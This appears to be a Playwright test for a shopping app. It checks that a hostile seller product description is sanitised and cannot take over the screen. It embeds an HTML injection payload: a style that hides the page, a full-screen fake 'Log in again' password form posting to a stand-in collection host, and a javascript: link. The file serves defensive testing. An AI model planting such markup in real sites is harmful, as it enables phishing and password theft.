import { expect, test } from './support/test'
import { expectAccessible } from './support/accessibility'
import { startSignedIn } from './support/stored_session'
import { storeListOrigin } from '../fixtures/handlers/store'
import { openProductFor } from './pages/goods_search'

// A seller's product description that tries to take over the app: a global style sheet, a box
// fixed over the whole screen with a "log in again" form posting elsewhere, and links. The
// description reply is replaced in the browser; the rest is the fixture back end.

const hostile =
  '<style>body { visibility: hidden }</style>' +
  '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff" id="cover">' +
  '<form action="https://collect.example/steal" method="post"><h2>Log in again</h2>' +
  '<input type="password" name="password" aria-label="Password"><button>Log in</button></form>' +
  '</div><p><a href="javascript:alert(1)">Win a prize</a> ' +
  '<a href="https://help.example/terms" target="_top">Terms</a></p>'

test.beforeEach(async ({ request, context, baseURL }) => {
  await request.post('/__fixture/reset')
  // The Sales tab's retailer list is sorted by the distance from here.
  await context.grantPermissions(['geolocation'], { origin: baseURL })
  await context.setGeolocation(storeListOrigin)
})

test('a hostile product description stays in its box and its link opens outside the app', async ({
  page,
  request,
}) => {
  await startSignedIn(page, request)
  await page.route('**/api/product/product/getProductDetailDescription*', (route) =>
    route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({ code: 1, msg: 'ok', data: { id: 1, detailMobile: hostile } }),
    }),
  )
  await openProductFor(page, 'Ada Phones', 'Tecra Phone 12 Dual SIM')
  const description = page.getByRole('region', { name: 'Product details' })
  await expect(description.getByRole('link', { name: 'Terms' })).toBeVisible()
  await expect(description.getByText('Log in again')).toBeVisible()
  await expect(description.locator('style, form, input, button, [style]')).toHaveCount(0)
  await expect(page.getByRole('textbox', { name: 'Password' })).toHaveCount(0)
  // Nothing of the description lies over the middle of the screen or hides the page.
  const onTop = await page.evaluate(() => {
    const element = document.elementFromPoint(190, 390)
    return element?.closest('[aria-label="Product Detail"]') === null
  })
  expect(onTop).toBe(true)
  await expect(page.getByRole('button', { name: 'back' }).first()).toBeVisible()
  await expectAccessible(page, 'the product detail with a hostile description')
  await page.screenshot({
    path: test.info().outputPath('hostile-description.png'),
    animations: 'disabled',
  })

  // The outside browser stands in as a new window; its page is answered here.
  await page
    .context()
    .route('https://help.example/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<title>Terms</title><h1>Terms</h1>' }),
    )
  const appUrl = page.url()
  const popup = page.waitForEvent('popup')
  await description.getByRole('link', { name: 'Terms' }).click()
  expect((await popup).url()).toContain('https://help.example/terms')
  // The script link lost its address: it is plain text now.
  await expect(description.getByRole('link', { name: 'Win a prize' })).toHaveCount(0)
  await description.getByText('Win a prize').click()
  expect(page.url()).toBe(appUrl)
  await expect(description).toBeVisible()
})
